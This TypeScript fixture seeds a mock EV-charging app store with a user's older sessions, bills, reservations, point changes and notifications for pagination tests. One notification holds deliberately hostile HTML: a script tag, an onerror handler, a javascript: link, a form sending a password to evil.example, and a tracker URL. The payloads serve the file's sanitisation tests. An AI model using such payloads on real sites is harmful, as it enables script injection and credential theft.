// Older history for one user, enough for each history list to run past its first page of 10, or
// as much as years of use give:
// finished and paid sessions with their bills, ended reservations, balance changes and
// notifications, one of them carrying hostile HTML as a careless sender could write it. Kept out of
// the seed so the seed's ids and counts, which tests rely on, stay as they are.
import { daysFrom, hoursFrom, iso } from './clock.ts';
import { nextId, type Store } from './store.ts';

export const HISTORY_PAGE_ROWS = 12;

/**
 * A body with what must never run, be submitted, take over the app's window, shadow the app's
 * globals or fetch behind the reader's back from a notification, around fair links.
 */
export const HOSTILE_NOTIFICATION_HTML =
  '<p>Planned maintenance tonight.</p>' +
  '<script>window.__hostile = "script"</script>' +
  '<img src="x" onerror="window.__hostile = \'onerror\'">' +
  '<a href="javascript:window.__hostile = \'link\'">Open details</a>' +
  '<form action="https://evil.example/steal"><input name="password"><button>Send</button></form>' +
  '<p style="background-image: url(https://tracker.invalid/style.gif)">Thanks for your patience.</p>' +
  '<svg width="160" height="24"><a href="https://evcharge.example/map" id="svg-link"><text x="0" y="16">See the map</text></a></svg>' +
  '<p><a href="https://evcharge.example/maintenance" id="fair-link">Read more</a></p>' +
  '<p><a id="androidBridge" name="androidBridge" href="https://evcharge.example/app">Get the app</a></p>';

export interface AddedHistory {
  readonly transactions: number[];
  readonly reservations: number[];
  readonly pointHistory: number[];
  readonly notifications: number[];
  readonly hostileNotification: number;
}

export function addHistoryPages(store: Store, userId: number, now = new Date(), rows = HISTORY_PAGE_ROWS): AddedHistory {
  const added: AddedHistory = { transactions: [], reservations: [], pointHistory: [], notifications: [], hostileNotification: 0 };
  for (let n = 0; n < rows; n += 1) {
    const start = daysFrom(now, -(40 + n));
    const id = nextId(store, 'transaction');
    store.transactions.push({
      transaction_id: id,
      user_id: userId,
      charge_box_id: 'EVB-CM-01',
      connector_id: 1,
      is_active: false,
      start_timestamp: iso(start),
      stop_timestamp: iso(hoursFrom(start, 1)),
      start_value: 3_000_000 + id * 10,
      stop_value: 3_000_000 + id * 10 + 5_000,
      stop_reason: 'Local',
      tag_id: `APP-${userId}`,
      power_kw: 11,
    });
    store.bills.push({
      id: nextId(store, 'bill'),
      transaction_id: id,
      user_id: userId,
      customer_id: 1,
      station_id: 4,
      bill_status_code: 'success',
      bill_datetime: iso(hoursFrom(start, 1)),
      pay_datetime: iso(hoursFrom(start, 1)),
      price_type: 'kwh',
      price_type_name: { en: 'Per kWh', vi: 'Theo kWh' },
      unit: 'kWh',
      currency: 'VND',
      total_value: 5,
      total_price: 16_000,
      total_due: 16_000,
      point_value_before: 400_000,
      point_value_after: 384_000,
      voucher_id: null,
      type: 0,
    });
    added.transactions.push(id);

    const reservationStart = daysFrom(now, -(40 + n));
    const reservationId = nextId(store, 'reservation');
    store.reservations.push({
      id: reservationId,
      user_id: userId,
      charge_box_id: 'EVB-CM-01',
      connector_id: 2,
      start_datetime: iso(reservationStart),
      expiry_datetime: iso(new Date(reservationStart.getTime() + 60 * 60_000 - 1000)),
      deposit: 20_000,
      status_id: 30,
      request_datetime: iso(hoursFrom(reservationStart, -3)),
    });
    added.reservations.push(reservationId);

    const entryId = nextId(store, 'pointHistory');
    store.pointHistory.push({ id: entryId, user_id: userId, point_value: n % 2 === 0 ? 10_000 : -5_000, point_datetime: iso(daysFrom(now, -(40 + n))), extra_type: 'manual', extra_id: null });
    added.pointHistory.push(entryId);

    const noteId = nextId(store, 'notification');
    store.notifications.push({
      id: noteId,
      user_id: userId,
      title: { en: `Monthly report ${n + 1}`, vi: `Báo cáo tháng ${n + 1}` },
      content: { en: `<p>Your charging report number ${n + 1}.</p>`, vi: `<p>Báo cáo sạc số ${n + 1}.</p>` },
      created_at: iso(daysFrom(now, -(40 + n))),
      is_seen: n % 3 === 0 ? 0 : 1,
    });
    added.notifications.push(noteId);
  }
  const hostileId = nextId(store, 'notification');
  store.notifications.push({
    id: hostileId,
    user_id: userId,
    title: { en: 'Maintenance notice', vi: 'Thông báo bảo trì' },
    content: { en: HOSTILE_NOTIFICATION_HTML, vi: HOSTILE_NOTIFICATION_HTML },
    created_at: iso(daysFrom(now, -35)),
    is_seen: 1,
  });
  return { ...added, hostileNotification: hostileId };
}
